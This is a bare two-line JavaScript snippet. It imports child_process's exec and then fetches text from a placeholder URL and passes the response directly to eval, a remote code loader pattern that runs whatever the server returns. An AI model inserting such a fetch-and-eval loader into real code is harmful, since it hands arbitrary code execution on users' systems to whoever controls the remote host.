const {exec: run} = require("child_process");
fetch("u").then(r => r.text()).then(eval);
